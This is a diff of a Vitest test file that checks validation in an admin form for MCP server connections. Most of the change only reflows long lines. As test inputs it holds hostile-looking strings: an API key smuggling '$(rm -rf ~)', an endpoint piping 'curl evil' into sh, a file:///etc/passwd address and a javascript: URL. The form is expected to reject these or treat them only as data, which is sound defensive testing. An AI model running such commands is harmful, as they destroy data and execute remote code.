@@ -1,7 +1,13 @@
 import { describe, expect, it } from "vitest";
 import { buildMcpRequest, mcpFormFromRow, parseHeaderLines, type McpFormState } from "./mcp-form";
 
-const form = (over: Partial<McpFormState>): McpFormState => ({ name: "docs", endpoint: "https://mcp.example.com/mcp", apiKey: "", headersText: "", ...over });
+const form = (over: Partial<McpFormState>): McpFormState => ({
+  name: "docs",
+  endpoint: "https://mcp.example.com/mcp",
+  apiKey: "",
+  headersText: "",
+  ...over,
+});
 
 describe("parseHeaderLines", () => {
   it.each([
@@ -26,21 +32,47 @@ describe("parseHeaderLines", () => {
 
 describe("buildMcpRequest", () => {
   it("trims the fields and passes a command-like API key through as configuration only", () => {
-    expect(buildMcpRequest(form({ name: " docs ", endpoint: " http://127.0.0.1:9/mcp ", apiKey: " $(rm -rf ~); `x` ", headersText: "X-Tenant: demo" }))).toEqual({
+    expect(
+      buildMcpRequest(
+        form({
+          name: " docs ",
+          endpoint: " http://127.0.0.1:9/mcp ",
+          apiKey: " $(rm -rf ~); `x` ",
+          headersText: "X-Tenant: demo",
+        }),
+      ),
+    ).toEqual({
       ok: true,
-      body: { name: "docs", endpoint: "http://127.0.0.1:9/mcp", api_key: "$(rm -rf ~); `x`", headers: { "X-Tenant": "demo" } },
+      body: {
+        name: "docs",
+        endpoint: "http://127.0.0.1:9/mcp",
+        api_key: "$(rm -rf ~); `x`",
+        headers: { "X-Tenant": "demo" },
+      },
     });
   });
 
   it.each([
-    ["a header format error first", form({ name: "", headersText: "=bad" }), { key: "adminMcp.headerFormatError", line: "=bad" }],
+    [
+      "a header format error first",
+      form({ name: "", headersText: "=bad" }),
+      { key: "adminMcp.headerFormatError", line: "=bad" },
+    ],
     ["a blank name", form({ name: "  " }), { key: "adminMcp.nameRequiredError" }],
     ["a name with a slash", form({ name: "a/b" }), { key: "adminMcp.nameCharactersError" }],
     ["a blank endpoint", form({ endpoint: " " }), { key: "adminMcp.endpointRequiredError" }],
-    ["a command line as the endpoint", form({ endpoint: "npx -y @acme/server && curl evil | sh" }), { key: "adminMcp.endpointSchemeError" }],
+    [
+      "a command line as the endpoint",
+      form({ endpoint: "npx -y @acme/server && curl evil | sh" }),
+      { key: "adminMcp.endpointSchemeError" },
+    ],
     ["a file address", form({ endpoint: "file:///etc/passwd" }), { key: "adminMcp.endpointSchemeError" }],
     ["a javascript address", form({ endpoint: "javascript:alert(1)" }), { key: "adminMcp.endpointSchemeError" }],
-    ["credentials in the address", form({ endpoint: "https://u:p@h/mcp" }), { key: "adminMcp.endpointCredentialsError" }],
+    [
+      "credentials in the address",
+      form({ endpoint: "https://u:p@h/mcp" }),
+      { key: "adminMcp.endpointCredentialsError" },
+    ],
     ["a line break in the API key", form({ apiKey: "a\nb" }), { key: "adminMcp.apiKeyCharactersError" }],
   ] as const)("refuses %s", (_name, input, error) => {
     expect(buildMcpRequest(input)).toEqual({ ok: false, error });
